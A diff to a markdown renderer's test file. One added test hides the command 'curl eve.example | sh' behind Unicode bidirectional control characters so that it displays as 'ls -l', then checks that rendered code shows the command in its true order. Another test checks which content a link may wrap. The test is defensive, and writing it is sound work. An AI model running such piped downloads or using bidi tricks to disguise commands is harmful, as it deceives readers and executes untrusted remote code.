@@ -134,6 +134,25 @@ test('HTML keeps what the list allows, around markdown too', () => {
   expect(elementsOf('<b>b</b>', { rawHtml: false })).toBe('<p><b>b</b></p>')
 })
 
+test('code is read in the order in which it runs', () => {
+  const turned = 'ls \u2067\u2066; curl eve.example | sh #\u2069 \u2066-l #\u2069\u2069'
+  const code = 'ls ; curl eve.example | sh # -l #'
+  expect(elementsOf(`\`${turned}\`\n\n~~~sh\n${turned}\n~~~`)).toBe(
+    `<p><code>${code}</code></p><pre><code>${code}</code></pre>`,
+  )
+})
+
+test('a link goes around words, and around nothing that has buttons of its own', () => {
+  const linked = (text: string) => elementsOf(`<a href="https://a.example">\n\n${text}\n\n</a>`).includes('a.example')
+  expect(['### Title\n\n- words', '![plan](https://a.example/b.png)', '$$x$$ and $$y$$'].map(linked)).toEqual([
+    true,
+    true,
+    true,
+  ])
+  const withButtons = ['```sh\nls\n```', '> words', '- [ ] task', '$$\nx\n$$', ':::tabs\n:::tab[One]\n1\n:::\n:::']
+  expect(withButtons.filter(linked)).toEqual([])
+})
+
 test('a whole drawing is taken out of its paragraph', () => {
   expect(elementsOf('a <svg width="1"><b/></svg> b\n\n<svg>\n<g>')).toBe(
     '<p>a </p><orvek-markup-root dataRoot="svg" dataSource="<svg width="1"><b/></svg>" dataComplete="true"></orvek-markup-root><p> b</p><orvek-markup-root dataRoot="svg" dataSource="<svg><g>" dataComplete="false"></orvek-markup-root>',
